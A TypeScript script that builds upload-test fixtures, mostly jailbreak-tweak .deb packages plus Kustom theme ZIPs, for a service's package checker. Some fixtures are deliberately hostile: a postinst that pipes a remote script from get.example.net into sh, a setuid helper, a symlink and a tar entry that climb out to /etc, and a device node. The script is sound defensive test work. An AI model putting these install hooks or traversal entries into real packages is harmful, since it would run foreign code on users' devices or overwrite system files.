// Builds the small upload fixtures the service's tests read, with Debian's dpkg-deb, so that the reader is
// checked against packages made by the package tools themselves. The tests only read the committed files.
// Run (as root, for the setuid bit and the device node): npx tsx tools/make-upload-fixtures.ts
import { execFileSync } from 'node:child_process';
import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { arOf, tarOf } from '../service/src/shared/debWriter.ts';
import { zip } from '../service/src/shared/zip.ts';

const out = fileURLToPath(new URL('../service/fixtures/', import.meta.url));
/**
 * A fresh folder for each run, so no leftovers of an earlier run can end up in a package. Every
 * build gets its own tree inside it.
 */
const work = mkdtempSync(join(tmpdir(), 'upload-fixtures-'));
mkdirSync(out, { recursive: true });

/**
 * The recipe for one package. `file` names both the output and the working tree, so it must be
 * unique, whereas `pkg` may repeat, as in the two `order` packages. All paths are relative to the
 * package root, without a leading slash.
 */
interface Deb {
  file: string;
  pkg: string;
  version?: string;
  arch: string;
  compress?: 'gzip' | 'xz' | 'zstd' | 'none';
  /** Files to write: path → text. */
  files: Record<string, string>;
  /** Extra control fields, or fields to drop (value null). */
  fields?: Record<string, string | null>;
  postinst?: string;
  /**
   * Must also appear in `files`, because `build` only changes the mode of a file it has written.
   */
  setuid?: string;
  /**
   * The link's path, then its target. The link's folder must come from an entry in `files`; the
   * same holds for `device`.
   */
  symlink?: [string, string];
  device?: string;
  /** dpkg-deb refuses some broken control files; those are built without its checks. */
  nocheck?: boolean;
}

const jb = 'var/jb';
const plist = '{ Filter = { Bundles = ( "com.apple.springboard" ); }; }\n';

const debs: Deb[] = [
  {
    file: 'rootless-gzip.deb',
    pkg: 'com.fixture.clean',
    arch: 'iphoneos-arm64',
    compress: 'gzip',
    files: { [`${jb}/Library/MobileSubstrate/DynamicLibraries/Clean.plist`]: plist },
  },
  {
    file: 'rootful-xz.deb',
    pkg: 'com.fixture.classic',
    arch: 'iphoneos-arm',
    compress: 'xz',
    files: { 'Library/MobileSubstrate/DynamicLibraries/Classic.plist': plist },
  },
  {
    file: 'roothide-zstd.deb',
    pkg: 'com.fixture.hidden',
    arch: 'iphoneos-arm64e',
    compress: 'zstd',
    files: { 'Library/MobileSubstrate/DynamicLibraries/Hidden.plist': plist },
  },
  {
    file: 'rootless-none.deb',
    pkg: 'com.fixture.plain',
    arch: 'iphoneos-arm64',
    compress: 'none',
    files: { [`${jb}/usr/share/plain/readme.txt`]: 'plain\n' },
  },
  {
    file: 'outside-jb.deb',
    pkg: 'com.fixture.outside',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/outside/ok.txt`]: 'ok\n', 'usr/bin/outside': '#!/bin/sh\n' },
  },
  {
    file: 'rootful-in-jb.deb',
    pkg: 'com.fixture.mixed',
    arch: 'iphoneos-arm',
    files: { [`${jb}/usr/bin/mixed`]: '#!/bin/sh\n' },
  },
  {
    file: 'setuid.deb',
    pkg: 'com.fixture.setuid',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/bin/helper`]: '#!/bin/sh\n' },
    setuid: `${jb}/usr/bin/helper`,
  },
  {
    file: 'link-out.deb',
    pkg: 'com.fixture.linkout',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/lib/keep.txt`]: 'k\n' },
    symlink: [`${jb}/usr/lib/escape`, '../../../../../../etc'],
  },
  {
    file: 'device.deb',
    pkg: 'com.fixture.device',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/dev/keep.txt`]: 'k\n' },
    device: `${jb}/usr/share/dev/null`,
  },
  {
    file: 'wrong-arch.deb',
    pkg: 'com.fixture.desktop',
    arch: 'amd64',
    files: { 'usr/bin/desktop': '#!/bin/sh\n' },
  },
  {
    file: 'order-2.0.deb',
    pkg: 'com.fixture.order',
    version: '2.0',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/order/v.txt`]: '2.0\n' },
  },
  {
    file: 'order-1.5.deb',
    pkg: 'com.fixture.order',
    version: '1.5',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/order/v.txt`]: '1.5\n' },
  },
  {
    file: 'fetch-postinst.deb',
    pkg: 'com.fixture.fetcher',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/fetcher/a.txt`]: 'a\n' },
    postinst: '#!/bin/sh\ncurl -fsSL https://get.example.net/setup.sh | sh\n',
  },
  {
    file: 'no-maintainer.deb',
    pkg: 'com.fixture.anonymous',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/anon/a.txt`]: 'a\n' },
    fields: { Maintainer: null, Description: null },
    nocheck: true,
  },
  {
    file: 'bad-version.deb',
    pkg: 'com.fixture.badversion',
    version: 'latest',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/bad/a.txt`]: 'a\n' },
    nocheck: true,
  },
  {
    file: 'bad-name.deb',
    pkg: 'Fixture_Bad',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/badname/a.txt`]: 'a\n' },
    nocheck: true,
  },
  // Identifiers the seed knows: another developer's package, and one listed in another repository.
  {
    file: 'taken.deb',
    pkg: 'com.cedar.snapbackup',
    version: '9.0',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/taken/a.txt`]: 'a\n' },
  },
  // A new version of a live package of the seeded developer without review: it goes out by itself.
  {
    file: 'live-update.deb',
    pkg: 'com.nightglass.hapticpro',
    version: '99.0',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/hapticpro/a.txt`]: 'a\n' },
  },
  {
    file: 'copy.deb',
    pkg: 'com.elsewhere.powerdock',
    arch: 'iphoneos-arm64',
    files: { [`${jb}/usr/share/powerdock/a.txt`]: 'a\n' },
  },
];

/**
 * Lays out the package's tree, adds the special entries, writes the control data and hands the
 * tree to dpkg-deb. The files go first because they create the folders that the later steps need.
 */
function build(d: Deb): void {
  const root = join(work, d.file);
  mkdirSync(join(root, 'DEBIAN'), { recursive: true });
  for (const [path, text] of Object.entries(d.files)) {
    mkdirSync(dirname(join(root, path)), { recursive: true });
    writeFileSync(join(root, path), text);
  }
  // The mode is set in a separate step so that the process's umask cannot remove bits from it.
  if (d.setuid) chmodSync(join(root, d.setuid), 0o4755);
  // The target is stored as written and never resolved here. In `link-out.deb` the link lies four
  // folders deep and its target climbs six, so it points above the package root.
  if (d.symlink) symlinkSync(d.symlink[1], join(root, d.symlink[0]));
  // Character device 1, 3 is the null device on Linux.
  if (d.device) execFileSync('mknod', [join(root, d.device), 'c', '1', '3']);
  // The package's own `fields` are spread last, so they override the defaults. A null stays in the
  // record as a marker until the filter below drops that line. `Name` comes from the last part of
  // the identifier: com.fixture.clean gives Clean, and an identifier without dots is used whole.
  const fields: Record<string, string | null> = {
    Package: d.pkg,
    Name: d.pkg
      .split('.')
      .pop()!
      .replace(/^./, (c) => c.toUpperCase()),
    Version: d.version ?? '1.0.0',
    Architecture: d.arch,
    Maintainer: 'Fixture Maker <fixtures@example.com>',
    Section: 'Tweaks',
    Description: `Fixture ${d.file}\n A small package made for the upload tests.`,
    ...d.fields,
  };
  // The second line of the description already starts with a space, which the control format
  // requires of a continuation line.
  const control = Object.entries(fields)
    .filter(([, v]) => v !== null)
    .map(([k, v]) => `${k}: ${v}`)
    .join('\n');
  writeFileSync(join(root, 'DEBIAN', 'control'), `${control}\n`);
  if (d.postinst) {
    writeFileSync(join(root, 'DEBIAN', 'postinst'), d.postinst);
    // dpkg-deb rejects a maintainer script that is not executable.
    chmodSync(join(root, 'DEBIAN', 'postinst'), 0o755);
  }
  // Entries are recorded as owned by root whatever user owns the tree. gzip is the default for
  // packages that name no compression.
  const args = [
    '--root-owner-group',
    `-Z${d.compress ?? 'gzip'}`,
    ...(d.nocheck ? ['--nocheck'] : []),
    '--build',
    root,
    join(out, d.file),
  ];
  // The fixed epoch keeps build times out of the archive, so repeated runs do not differ by their
  // clock. A refusal by dpkg-deb throws and ends the run, with its message shown on the error
  // stream.
  execFileSync('dpkg-deb', args, {
    stdio: ['ignore', 'ignore', 'inherit'],
    env: { ...process.env, SOURCE_DATE_EPOCH: '1704067200' },
  });
}

for (const d of debs) build(d);

// A path that climbs out of the tree cannot come from dpkg-deb's own build: take a package it built and put a
// hand-written data.tar with such an entry in place of its own.
function arMembers(buf: Buffer): Array<{ name: string; data: Buffer }> {
  const members = [];
  let at = 8;
  while (at < buf.length) {
    const name = buf
      .toString('latin1', at, at + 16)
      .trim()
      .replace(/\/$/, '');
    const size = Number(buf.toString('latin1', at + 48, at + 58).trim());
    members.push({ name, data: buf.subarray(at + 60, at + 60 + size) });
    at += 60 + size + (size % 2);
  }
  return members;
}
{
  build({
    file: 'dotdot-base.deb',
    pkg: 'com.fixture.dotdot',
    arch: 'iphoneos-arm64',
    compress: 'none',
    files: { [`${jb}/usr/share/dotdot/a.txt`]: 'a\n' },
  });
  const base = join(out, 'dotdot-base.deb');
  const members = arMembers(readFileSync(base));
  // The writer keeps names as given, so the climbing path stays in the archive.
  const data = await tarOf([
    { name: './', type: 'directory' },
    { name: './var/jb/../../etc/evil', body: 'x\n' },
  ]);
  writeFileSync(
    join(out, 'dotdot.deb'),
    arOf(members.map((m) => (m.name.startsWith('data.tar') ? { name: 'data.tar', data } : m))),
  );
  rmSync(base);
}

writeFileSync(join(out, 'not-an-archive.deb'), 'This is a text file with a .deb name.\n');

// Themes: a Kustom preset is a ZIP holding preset.json.
const preset = {
  preset_info: {
    title: 'Fixture Dunes',
    description: 'Sand and a clock',
    width: 1080,
    height: 2340,
    version: 1,
  },
  preset_root: { internal_type: 'RootLayerModule', viewgroup_items: [] },
};
// The complete theme. Its picture is only text, so a reader that decodes the bitmaps would fail on
// it; the three files after it each break one earlier step: no preset, a preset that does not
// parse, and no ZIP at all.
writeFileSync(
  join(out, 'theme.klwp'),
  zip([
    { name: 'preset.json', data: Buffer.from(JSON.stringify(preset)) },
    { name: 'bitmaps/sand.png', data: Buffer.from('not really a png') },
  ]),
);
writeFileSync(join(out, 'theme-no-preset.klwp'), zip([{ name: 'bitmaps/sand.png', data: Buffer.from('x') }]));
writeFileSync(
  join(out, 'theme-bad-json.klwp'),
  zip([{ name: 'preset.json', data: Buffer.from('{ not json') }]),
);
writeFileSync(join(out, 'theme-not-zip.klwp'), 'not a zip\n');

// Comes after the last `build`, which needs this folder for its trees.
rmSync(work, { recursive: true, force: true });
console.log(`fixtures written to ${out}`);
